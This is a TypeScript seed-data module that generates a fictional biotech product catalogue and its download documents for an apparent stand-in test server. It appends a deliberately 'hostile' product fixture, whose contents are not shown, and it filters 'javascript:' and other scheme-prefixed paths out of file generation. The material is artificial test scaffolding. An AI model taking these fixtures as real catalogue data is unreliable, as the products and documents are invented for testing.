        // three in agreement.
        const slug = slugify(name);
        // Asks whether the name is listed at all, not what it is listed with: the listed values
        // are null and an empty text, both of which would count as false in a plain test.
        const noPicture = Object.hasOwn(NO_PICTURE, name);
        // Three cases. 'Fluorometer Q' gets the fixed path without a file, a name in NO_PICTURE
        // gets its listed null or empty text, and any other product gets a path made from its
        // slug, such as products/plasmid-miniprep-kit.jpg. The picture field below has to follow
        // the same cases, so that a drawing is asked for exactly when the path is of the last
        // sort.
        const icon =
          name === BROKEN_PICTURE.product
            ? BROKEN_PICTURE.path
            : noPicture
              ? NO_PICTURE[name]
              : `products/${slug}.jpg`;
        // For the first product the description ends "Ready-to-use 2X mix; 500 x 50 µl reactions."
        // Spreading the docs text yields one download per letter, and none for an empty text. The
        // hue steps by 47 degrees around the colour circle: index 7 gives 329, and index 8 gives
        // 376, which wraps to 16. As 47 and 360 share no factor, a hue returns only after 360
        // products, and neighbours in the list get clearly different colours.
        list.push({
          slug,
          category: table.name,
          subcategory: group.subcategory,
          item_name: name,
          company_name: MAKERS[maker],
          icon_image: icon,
          item_description: `${group.description} ${figures[0]}; ${figures[1]}.`,
          full_details: fullDetails(line, group, index),
          technichal_specifications: technicalSheet(line, group, index),
          available_quantity: quantity,
          show_price: showPrice === 1,
          inr_price: price,
          downloads: [...docs].map((letter) => ({
            upload_title: DOCUMENTS[letter as DocLetter],
            upload_path: `docs/${slug}-${slugify(DOCUMENTS[letter as DocLetter])}.pdf`,
          })),
          picture:
            noPicture || name === BROKEN_PICTURE.product
              ? undefined
              : { kind: group.kind, hue: (index * 47) % 360 },
        });
        // Counts each line, with or without a picture, so giving a product a picture or taking it
        // away leaves the other catalogue numbers as they are.
        index++;
      }
    }
  }
  // Added after the loop and without an index, so it takes no catalogue number and shifts no other
  // product. It comes last in PRODUCTS.
  list.push(HOSTILE_PRODUCT);
  return list;
}

/**
 * Derived from TABLES, so categories and products cannot name different sets. Groups without a
 * subcategory are dropped, which leaves 'Services' with an empty list. The order is that of the
 * tables.
 */
export const CATEGORIES: readonly { name: string; subcategories: string[] }[] = TABLES.map((t) => ({
  name: t.name,
  subcategories: t.groups.flatMap((g) => (g.subcategory ? [g.subcategory] : [])),
}));

/**
 * Built once, when the module loads. It has to stay below TABLES, NO_PICTURE, BROKEN_PICTURE and
 * HOSTILE_PRODUCT, because a const cannot be read before its own line has run. Only the array is
 * read-only: the product objects are shared by all importers, so a change to one is seen by the
 * others.
 */
export const PRODUCTS: readonly SeedProduct[] = buildProducts();

/** The documents that make-files.ts writes: every download that is a path under /files/. */
export function seedDocuments(): SeedDocument[] {
  // A path counts as a file unless it starts with a scheme, that is a letter, then letters,
  // digits, plus, dot or hyphen, then a colon. Paths like docs/... pass because the slash comes
  // before any colon, while https: and javascript: addresses are left out in any mix of capitals.
  // Titles join product and document, as in "Taq Polymerase Master Mix 2X: Datasheet", and a
  // product without a subcategory shows its category alone. Nothing removes duplicates, so two
  // products with equal slugs would yield two documents for one path.
  return PRODUCTS.flatMap((p) =>
    p.downloads
      .filter((d) => !/^[a-z][a-z0-9+.-]*:/i.test(d.upload_path))
      .map((d) => ({
        path: d.upload_path,
        title: `${p.item_name}: ${d.upload_title}`,
        lines: [
          `Maker: ${p.company_name}`,
          `Category: ${p.category}${p.subcategory ? ` / ${p.subcategory}` : ''}`,
          p.item_description,
          `Available quantity: ${p.available_quantity}`,
          'Kestrova Biotech demo document, made for the Kestrova Field stand-in server.',
        ],
      })),
  );
}
